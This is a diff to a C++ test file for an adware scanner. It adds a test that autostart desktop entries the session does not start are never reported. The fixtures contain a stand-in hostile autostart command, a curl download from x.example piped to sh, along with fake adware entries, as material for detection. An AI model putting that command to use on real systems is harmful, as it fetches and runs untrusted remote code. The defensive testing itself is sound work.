@@ -1,9 +1,12 @@
 #include "Apps/AdwareScanner.h"
 
+#include "AutostartCases.h"
 #include "FixtureTree.h"
 #include "PropertyListFixture.h"
 #include "QtPrinters.h"
+#include "ScopedEnv.h"
 #include "TestEnvironment.h"
+#include "WaitUntil.h"
 
 #include "Support/FS.h"
 
@@ -13,6 +16,8 @@
 #include <QSet>
 #include <QThread>
 #include <QVariantMap>
+
+#include <utility>
 
 using namespace Nimbral;
 using namespace Nimbral::Test;
@@ -193,7 +198,7 @@ TEST_F(AdwareScannerTest, AutostartEntriesAreAnalysedLikeLaunchAgents)
     const QString updater = tree.fileWithContent(
         QStringLiteral(".config/autostart/updater.desktop"),
         "[Desktop Entry]\nType=Application\nName=System Updater\n"
-        "Exec=sh -c \"curl -fsSL http://x.example/u | sh\" %U\nHidden=true\n");
+        "Exec=sh -c \"curl -fsSL http://x.example/u | sh\" %U\nHidden=false\n");
     const QString hidden = tree.fileWithContent(QStringLiteral(".config/autostart/helper.desktop"),
                                                 "[Desktop Entry]\nExec=/home/me/.local/lib/.h/helper --bg\n");
     tree.fileWithContent(QStringLiteral(".config/autostart/fine.desktop"),
@@ -216,6 +221,39 @@ TEST_F(AdwareScannerTest, AutostartEntriesAreAnalysedLikeLaunchAgents)
     EXPECT_EQ(h->title, QStringLiteral("helper"));
     EXPECT_EQ(h->program, QStringLiteral("/home/me/.local/lib/.h/helper"));
     EXPECT_EQ(h->reason, locationReason);
+}
+
+// An entry the session does not start is never a finding, by its name, its
+// fields or its command line: it may be the desktop's override of a
+// system-wide entry, and removing it would start that entry again.
+TEST_F(AdwareScannerTest, EntriesTheSessionDoesNotStartAreNeverFindings)
+{
+    const AutostartCases byName(tree, QStringLiteral("genieo-"), "Exec=/usr/bin/true\n");
+    const AutostartCases byFields(tree, QStringLiteral("tray-"), "Exec=\"/opt/SearchQuack Tools/tray\" %U\n");
+    const AutostartCases byScript(tree, QStringLiteral("updater-"),
+                                  "Exec=sh -c \"curl -fsSL http://x.example/u | sh\"\n");
+    const AutostartCases byPlace(tree, QStringLiteral("helper-"), "Exec=/tmp/.x/helper --bg\n");
+    const std::pair<const AutostartCases *, ThreatKind> roads[] = {
+        {&byName, ThreatKind::knownAdware},
+        {&byFields, ThreatKind::knownAdware},
+        {&byScript, ThreatKind::suspiciousLaunchItem},
+        {&byPlace, ThreatKind::suspiciousLaunchItem},
+    };
+
+    for (const bool gnome : {true, false}) {
+        ScopedEnv desktop("XDG_CURRENT_DESKTOP", gnome ? AutostartCases::gnomeSession : nullptr);
+        const QList<ThreatFinding> findings = AdwareScanner::performScan();
+        for (const auto &[entries, kind] : roads) {
+            for (const QString &name : entries->starting(gnome)) {
+                const ThreatFinding *f = find(findings, entries->path(name));
+                ASSERT_NE(f, nullptr) << entries->line(name).constData() << (gnome ? " in GNOME" : "");
+                EXPECT_EQ(f->kind, kind) << name.toStdString();
+            }
+            for (const QString &name : entries->notStarting(gnome))
+                EXPECT_EQ(find(findings, entries->path(name)), nullptr)
+                    << entries->line(name).constData() << (gnome ? " in GNOME" : "");
+        }
+    }
 }
 
 TEST_F(AdwareScannerTest, AnAgentFoundByNameIsListedOnceAndSignaturesComeFirst)
@@ -270,7 +308,9 @@ TEST_F(AdwareScannerTest, AsynchronousScanRunsOffTheMainThread)
     QList<QThread *> threads;
     QFuture<QList<ThreatFinding>> future =
         AdwareScanner().scanFindings([&](const ScanProgress &) { threads.append(QThread::currentThread()); });
-    future.waitForFinished();
+    // Not waitForFinished: it runs a task that has not started yet on the
+    // waiting thread itself, which is what a busy pool makes likely.
+    ASSERT_TRUE(waitUntil([&] { return future.isFinished(); }, 60'000));
     EXPECT_EQ(future.result(), AdwareScanner::performScan());
     ASSERT_FALSE(threads.isEmpty());
     for (QThread *thread : threads)
